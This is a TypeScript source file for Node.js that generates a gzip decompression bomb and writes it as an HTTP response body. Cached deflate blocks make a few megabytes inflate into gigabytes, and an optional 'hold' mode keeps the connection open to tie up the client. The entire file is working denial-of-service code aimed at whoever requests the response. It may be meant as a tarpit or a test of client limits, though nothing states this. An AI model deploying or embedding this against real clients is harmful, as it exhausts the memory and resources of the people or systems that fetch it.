// A gzip body that inflates a thousandfold: a start, then one byte repeated, made on the fly. Each
// MiB of the repeated byte is the same deflate block (compressed once, with a full flush, so that
// blocks can follow each other), so a 2 GiB body costs 2 MB on the wire and no memory to make.
import type { ServerResponse } from "node:http";
import { constants, crc32, deflateRawSync } from "node:zlib";

const MiB = 1024 * 1024;
/** Blocks per write: 64 MiB inflated, about 66 kB on the wire. */
const BLOCKS_PER_WRITE = 64;
const GZIP_HEADER = Buffer.from([0x1f, 0x8b, 8, 0, 0, 0, 0, 0, 0, 0xff]);
/** An empty final block with fixed codes: the end of the deflate data. */
const FINAL_BLOCK = Buffer.from([0x03, 0x00]);

export interface GzipBomb {
  /** Bytes the inflated body starts with. */
  start: Uint8Array;
  /** The byte that follows, `inflatedMiB` MiB of it. */
  fill: number;
  inflatedMiB: number;
  /** Neither finish nor close after the last block: the answer stays open until the peer leaves. */
  hold: boolean;
}

const flushed = (bytes: Uint8Array) =>
  deflateRawSync(bytes, { level: 9, finishFlush: constants.Z_FULL_FLUSH });

const blocks = new Map<number, { mib: Buffer; deflated: Buffer; run: Buffer }>();

function blocksOf(fill: number) {
  let b = blocks.get(fill);
  if (!b) {
    const mib = Buffer.alloc(MiB, fill);
    const deflated = flushed(mib);
    b = { mib, deflated, run: Buffer.concat(new Array<Buffer>(BLOCKS_PER_WRITE).fill(deflated)) };
    blocks.set(fill, b);
  }
  return b;
}

/** Writes the bomb as the body of `res` (headers already sent), honouring back-pressure. */
export async function writeGzipBomb(res: ServerResponse, bomb: GzipBomb): Promise<void> {
  const { mib, deflated, run } = blocksOf(bomb.fill);
  const gone = new Promise<void>((resolve) => res.once("close", resolve));
  let open = true;
  void gone.then(() => (open = false));
  const write = async (chunk: Buffer) => {
    if (!res.write(chunk)) await Promise.race([new Promise((r) => res.once("drain", r)), gone]);
  };
  await write(
    Buffer.concat([GZIP_HEADER, bomb.start.length > 0 ? flushed(bomb.start) : Buffer.alloc(0)]),
  );
  let crc = crc32(bomb.start);
  for (let left = bomb.inflatedMiB; left > 0 && open;) {
    const n = Math.min(left, BLOCKS_PER_WRITE);
    if (!bomb.hold) for (let i = 0; i < n; i++) crc = crc32(mib, crc);
    await write(n === BLOCKS_PER_WRITE ? run : run.subarray(0, n * deflated.length));
    left -= n;
  }
  if (!open || bomb.hold) return;
  const trailer = Buffer.alloc(8);
  trailer.writeUInt32LE(crc >>> 0, 0);
  trailer.writeUInt32LE((bomb.start.length + bomb.inflatedMiB * MiB) >>> 0, 4);
  res.end(Buffer.concat([FINAL_BLOCK, trailer]));
}
